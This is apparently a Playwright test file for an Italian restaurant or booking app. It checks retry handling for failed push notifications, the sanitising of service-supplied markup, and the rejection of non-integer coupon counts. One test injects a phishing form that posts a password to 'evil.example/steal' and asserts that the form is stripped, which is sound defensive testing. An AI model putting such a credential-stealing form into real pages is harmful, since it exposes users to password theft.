// Odd input from outside: an error record for a pushed reference, forms in the service's markup, typed numbers.
import { expect, test, type Page } from '@playwright/test';
import { login, openMenuEntry } from './support/app';
import { shown, title } from './support/screen';
import { addFault, clearFaults, requests, resetSim, sendPush } from './support/sim';

const shots = 'tmp/shots-odd-input';
const rows = (page: Page) => shown(page).locator('ion-list ion-item');

test.beforeEach(async ({ baseURL }) => {
  await resetSim(baseURL);
});

test('a pushed reference answered with the error record stays pending with "Riprova", never lost', async ({
  page,
  baseURL,
}) => {
  await login(page);
  await openMenuEntry(page, 'Notifiche');
  await expect(shown(page).getByText('Nessuna notifica presente')).toBeVisible();
  await addFault(baseURL, { path: 'notification/get', kind: 'error' });
  await sendPush(baseURL, { notifiche: ['recensioni/new'], byReference: true, foreground: true });
  await expect(shown(page).getByRole('alert')).toHaveText('Alcune notifiche non sono state scaricate: controlla la connessione.');
  const retry = shown(page).getByRole('button', { name: 'Riprova' });
  await expect(retry).toBeVisible();
  expect(await requests(baseURL, 'notification/cb')).toEqual([]);
  expect(await page.evaluate(() => localStorage.getItem('pushPending'))).toContain('idRif');
  await page.screenshot({ path: `${shots}/error-record.png` });

  await clearFaults(baseURL);
  await retry.click();
  await expect(shown(page).locator('h2', { hasText: 'Nuova recensione' })).toBeVisible();
  await expect(shown(page).getByRole('alert')).toHaveCount(0);
});

test('markup from the service shows no form and no input field', async ({ page, baseURL }) => {
  await login(page);
  const hostile =
    'Conferma: <form action="https://evil.example/steal" method="post"><input type="password" name="pw" placeholder="La tua password">' +
    '<textarea>x</textarea><select><option>a</option></select><button type="submit">Invia password</button></form> fine';
  await sendPush(baseURL, {
    notifiche: [{ type: 'booking', action: 'new', titolo: 'Prenotazione', testo: 'Nuova prenotazione', note_prenotazione: hostile }],
    foreground: false,
  });
  await expect(title(page, 'Notifiche')).toBeVisible();
  await rows(page).first().click();
  await expect(title(page, 'Dettaglio notifica')).toBeVisible();
  const markup = shown(page).locator('.markup', { hasText: 'Conferma' });
  await expect(markup).toBeVisible();
  expect(await markup.locator('form, input, textarea, select, button').count()).toBe(0);
  await expect(page.getByPlaceholder('La tua password')).toHaveCount(0);
  await page.screenshot({ path: `${shots}/no-form.png` });
});

test('a coupon count typed as "1.5" or "1e9" is refused at its step in words, and nothing is sent', async ({
  page,
  baseURL,
}) => {
  await login(page);
  await page.evaluate(() => {
    window.location.hash = '#/app/coupon';
  });
  await expect(title(page, 'Coupon')).toBeVisible();
  await shown(page).getByRole('button', { name: 'Crea un coupon' }).click();
  await expect(title(page, 'Crea coupon')).toBeVisible();
  const terms = shown(page).locator('section.step[data-step="0"]');
  // The kit clones a focused input for a moment while it scrolls it into view.
  const field = (placeholder: string) => terms.locator(`input[placeholder="${placeholder}"]:not(.cloned-input)`);
  await field('Inserisci il valore').fill('-30% sul pranzo');
  for (const typed of ['1.5', '1e9']) {
    await field('Inserisci quanti coupon possono essere erogati').fill(typed);
    await shown(page).locator('ion-content').getByRole('button', { name: 'Avanti', exact: true }).click();
    const alert = page.locator('ion-alert', { hasText: 'deve essere un numero intero' });
    await expect(alert).toBeVisible();
    await page.screenshot({ path: `${shots}/count-${typed}.png` });
    await alert.getByRole('button').first().click();
    await expect(alert).toHaveCount(0);
    await expect(terms).toBeVisible();
  }
  expect((await requests(baseURL, '/rest/v1/app/post/coupon')).filter((r) => r.method === 'POST')).toEqual([]);
});
